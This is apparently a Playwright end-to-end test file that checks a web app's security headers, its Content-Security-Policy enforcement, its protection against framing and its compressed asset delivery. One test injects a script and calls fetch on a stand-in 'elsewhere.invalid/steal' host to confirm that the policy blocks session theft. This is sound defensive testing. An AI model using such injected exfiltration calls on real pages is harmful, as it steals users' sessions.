import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import { E2E_BACKEND } from '../playwright.config';
import { expect, storeToken, test } from './fixtures';

const REPORTS_HEADING = 'Derniers rapports ajoutés :';

test("the page comes with its security headers, and its own inline script runs under them while another's does not", async ({
  page,
  backend,
  policyViolations,
}) => {
  await storeToken(page, await backend.login());
  // The first script waits until the test has looked: only the page's inline script can have added
  // anything by then.
  let release: () => void = () => undefined;
  const looked = new Promise<void>((resolve) => (release = resolve));
  await page.route(/\/_expo\/static\/js\/web\/index-[0-9a-f]+\.js$/, async (route) => {
    await looked;
    await route.continue();
  });
  const answer = await page.goto('/', { waitUntil: 'commit' });
  const headers = answer!.headers();
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['x-frame-options']).toBe('DENY');
  const policy = headers['content-security-policy'];
  expect(policy).toContain("frame-ancestors 'none'");
  expect(policy).toMatch(new RegExp(`connect-src [^;]*${E2E_BACKEND.replace(/[.]/g, '\\.')}`));
  // The page's inline script (allowed by its hash) declared the faces home draws with.
  await expect
    .poll(() =>
      page.evaluate(() =>
        [...document.head.querySelectorAll('style')].some((e) =>
          e.textContent?.includes('FontAwesome6Free-Solid'),
        ),
      ),
    )
    .toBe(true);
  release();
  await expect(page.getByText(REPORTS_HEADING)).toBeVisible();

  // What a script slipped into the page would try: run code of its own, or send the session away.
  const outcome = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.slipped = true';
    document.head.appendChild(inline);
    const sent = await fetch('https://elsewhere.invalid/steal').then(
      () => 'sent',
      () => 'refused',
    );
    return { ran: (window as { slipped?: boolean }).slipped === true, sent };
  });
  expect(outcome).toEqual({ ran: false, sent: 'refused' });
  await expect
    .poll(() => [...policyViolations].sort())
    .toEqual([
      expect.stringMatching(/^connect-src https:\/\/elsewhere\.invalid\/steal /),
      expect.stringMatching(/^script-src-elem inline /),
    ]);
  // Provoked above: not a fault of the app.
  policyViolations.splice(0);
});

test('another site cannot show the app in a frame', async ({ page, baseURL }) => {
  // A page of another origin that frames the app, on a loopback port of its own.
  const other = createServer((_req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(`<!doctype html><title>Ailleurs</title><iframe title="app" src="${baseURL}/"></iframe>`);
  });
  await new Promise<void>((ok) => other.listen(0, '127.0.0.1', ok));
  try {
    const framed = page.waitForEvent('framenavigated', (frame) => frame !== page.mainFrame());
    await page.goto(`http://127.0.0.1:${(other.address() as AddressInfo).port}/`);
    // The browser puts its error page in the frame instead of the app.
    expect((await framed).url()).toMatch(/^chrome-error:/);
    await expect(page.frameLocator('iframe[title="app"]').locator('#first-paint, #root')).toHaveCount(0);
  } finally {
    await new Promise((ok) => other.close(ok));
  }
});

test("the build's text files go out from the compressed files the export wrote beside them", async ({
  request,
}) => {
  const page = await (await request.get('/')).text();
  const first = /<script src="(\/_expo\/static\/js\/web\/index-[0-9a-f]+\.js)"/.exec(page)?.[1];
  expect(first).toBeDefined();
  for (const [address, accepted, coding] of [
    [first!, 'br, gzip', 'br'],
    [first!, 'gzip', 'gzip'],
    ['/', 'br', 'br'],
    ['/sw.js', 'gzip, br', 'br'],
  ]) {
    const answer = await request.get(address, { headers: { 'Accept-Encoding': accepted } });
    expect(answer.headers()['content-encoding'], `${address} ${accepted}`).toBe(coding);
    expect(answer.headers().vary).toBe('Accept-Encoding');
  }
});
